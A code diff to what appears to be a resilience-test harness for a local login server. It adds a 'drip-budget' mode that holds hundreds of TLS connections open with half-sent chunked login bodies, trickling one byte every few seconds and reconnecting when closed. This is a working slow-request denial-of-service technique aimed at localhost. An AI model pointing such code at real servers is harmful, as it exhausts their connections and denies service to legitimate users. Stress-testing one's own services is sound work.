@@ -12,8 +12,11 @@ the answer is read), logout (logouts without a session, 8 kept connections
 per source), stale-devices (60 device cookies made with the password
 ATTACK_PASSWORD, the password changed away and back, then wrong passwords
 through every one of them), hosts (the stand-in in ATTACK_SANDBOX reports a
-new 64 KiB host name five times a second). Runs for SECONDS, then closes
-everything; prints what it saw on standard error.
+new 64 KiB host name five times a second), drip-budget (ATTACK_CONNECTIONS
+connections, 896 by default, each sending 4,000 bytes of a 64 KiB chunked login body and then one
+byte every ATTACK_STEP seconds, 5 by default; a closed one is opened again a
+second later). Runs for SECONDS, then closes everything; prints what it saw on
+standard error.
 """
 import asyncio
 import json
@@ -39,10 +42,23 @@ def settled():
         open(ready, "w").close()
 
 
+_handshakes = None
+
+
+def handshaking():
+    # At most 64 handshakes at a time from one script, as a client would
+    # pace them: thousands at once only time out on a busy machine.
+    global _handshakes
+    if _handshakes is None:
+        _handshakes = asyncio.Semaphore(64)
+    return _handshakes
+
+
 async def connect(source):
     try:
-        r, w = await asyncio.wait_for(
-            asyncio.open_connection("127.0.0.1", PORT, ssl=CTX, local_addr=(source, 0)), 60)
+        async with handshaking():
+            r, w = await asyncio.wait_for(
+                asyncio.open_connection("127.0.0.1", PORT, ssl=CTX, local_addr=(source, 0)), 60)
         stats["opened"] += 1
         settled()
         return r, w
@@ -101,6 +117,38 @@ async def drip(source, head, step):
             await w.drain()
     except Exception:
         pass
+
+
+async def drip_forever(source, head, step):
+    # Holds a connection with a half body; when the server closes it, comes
+    # back a second later with a fresh one.
+    first = True
+    while True:
+        r, w = await connect(source) if first else await reconnect(source)
+        first = False
+        if w:
+            try:
+                w.write(head)
+                while True:
+                    await asyncio.sleep(step)
+                    w.write(b"x")
+                    await w.drain()
+            except Exception:
+                stats["closed"] = stats.get("closed", 0) + 1
+            w.close()
+        await asyncio.sleep(1)
+
+
+async def reconnect(source):
+    try:
+        async with handshaking():
+            r, w = await asyncio.wait_for(
+                asyncio.open_connection("127.0.0.1", PORT, ssl=CTX, local_addr=(source, 0)), 60)
+        stats["reopened"] = stats.get("reopened", 0) + 1
+        return r, w
+    except Exception:
+        stats["failed again"] = stats.get("failed again", 0) + 1
+        return None, None
 
 
 async def held(source):
@@ -254,6 +302,12 @@ async def main():
         tasks = [stale_devices(SOURCES[0])]
     elif KIND == "hosts":
         tasks = [hosts(SOURCES[0])]
+    elif KIND == "drip-budget":
+        head = (b"POST /auth/login HTTP/1.1\r\nHost: x\r\nTransfer-Encoding: chunked\r\n\r\n"
+                b"10000\r\n" + b"x" * 4000)
+        count = int(os.environ.get("ATTACK_CONNECTIONS", "896"))
+        step = float(os.environ.get("ATTACK_STEP", "5"))
+        tasks = [drip_forever(s, head, step) for s in SOURCES for _ in range(count)]
     global expected
     expected = -1 if KIND in ("stale-devices", "hosts") else len(tasks)
     running = [asyncio.ensure_future(t) for t in tasks]
